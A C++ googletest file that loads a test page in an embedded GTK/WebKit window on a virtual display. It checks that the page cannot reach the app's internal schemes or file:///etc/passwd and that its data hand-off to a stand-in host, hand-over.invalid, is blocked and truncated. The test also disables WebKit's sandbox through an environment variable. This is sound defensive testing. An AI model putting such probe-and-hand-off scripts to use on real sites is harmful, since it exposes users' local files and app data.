// Tests an outside site in its window, on an invisible display.
#include <gmock/gmock.h>

#include "base/message.h"
#include "base/process/process.h"
#include "platform/gtk/gtk.h"
#include "system/loopback.h"

namespace app {
namespace {

using namespace stage;
using namespace std::chrono_literals;

// Tries to reach what is ours, then reports the result through an address that doesn't exist.
constexpr std::string_view page = R"(<!doctype html><script>
const answers = ['app://localhost/', 'asset://localhost/x', 'stage://localhost/frame', 'file:///etc/passwd']
  .map(address => fetch(address).then(() => 'open', () => 'closed'))
Promise.all(answers).then(found => {
  location.href = `https://hand-over.invalid/?${[...found, typeof pageHost, greeting]}&${'x'.repeat(3e6)}`
})
</script>)";

TEST(Site, ReachesNothingOfOursAndHandsOverByARefusedAddress) {
    setenv("WEBKIT_DISABLE_SANDBOX_THIS_IS_DANGEROUS", "1", true);  // WebKit's sandbox needs user namespaces
    ChildCommand command = {.program = "Xvfb", .output = true};
    command.add({"-displayfd", "1", "-screen", "0", "1200x900x24", "-nolisten", "tcp"});
    // Never closed, since the desktop's libraries end the process when their display goes away.
    static auto& display = *new auto(start_child(command));
    ASSERT_TRUE(display);
    std::string number;
    ASSERT_EQ(display->read_line(number, 10s).value(), ChildLine::Read);
    setenv("DISPLAY", (":" + number).c_str(), true);
    setenv("GDK_BACKEND", "x11", true);

    const auto server =
        LoopbackServer::start(0, [](HttpConnection& peer) {
            peer.read_head(8192, 5s);
            peer.write("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n\r\n");
            peer.write(page);
        }).value();
    const std::string home = fill("http://127.0.0.1:{}/", server->port());
    const auto platform = create_gtk_platform();
    ASSERT_TRUE(platform);
    App app;
    std::string given, shown;
    PageHost host;
    host.start = [&] {
        const SiteSettings site = {.label = "site",
                                   .title = "Site",
                                   .address = home,
                                   .script = "window.greeting = 'hello'",
                                   .may_open =
                                       [&](const std::string& address, const std::string& from) {
                                           if (address.starts_with(home)) return true;
                                           given = address, shown = from;
                                           platform->on_main([&] { platform->close_site("site"); });
                                           return false;
                                       },
                                   .closed = [&] { platform->exit(7); }};
        EXPECT_TRUE(platform->open_site(site));
    };
    EXPECT_EQ(platform->run(app, std::move(host)), 7);
    EXPECT_EQ(shown, home);
    EXPECT_EQ(given.size(), max_site_address);
    EXPECT_THAT(given, testing::StartsWith(
                           "https://hand-over.invalid/?closed,closed,closed,closed,undefined,hello&xxx"));
}

}  // namespace
}  // namespace app
